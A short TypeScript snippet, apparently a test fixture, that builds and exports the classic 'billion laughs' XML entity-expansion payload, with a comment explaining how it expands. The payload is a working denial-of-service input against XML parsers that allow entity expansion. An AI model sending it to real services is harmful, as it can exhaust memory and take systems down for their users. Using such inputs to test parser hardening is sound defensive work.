// The classic entity-expansion body: nine entity levels, each ten of the one below, about a
// billion "lol"s once expanded by a parser that allows it.
const tenTimes = (name: string): string => `&${name};`.repeat(10);

export const billionLaughs =
  '<!DOCTYPE lolz [<!ENTITY lol "lol">' +
  Array.from(
    { length: 9 },
    (_, i) => `<!ENTITY lol${i + 1} "${tenTimes(i === 0 ? 'lol' : `lol${i}`)}">`,
  ).join('') +
  ']><lolz>&lol9;</lolz>';
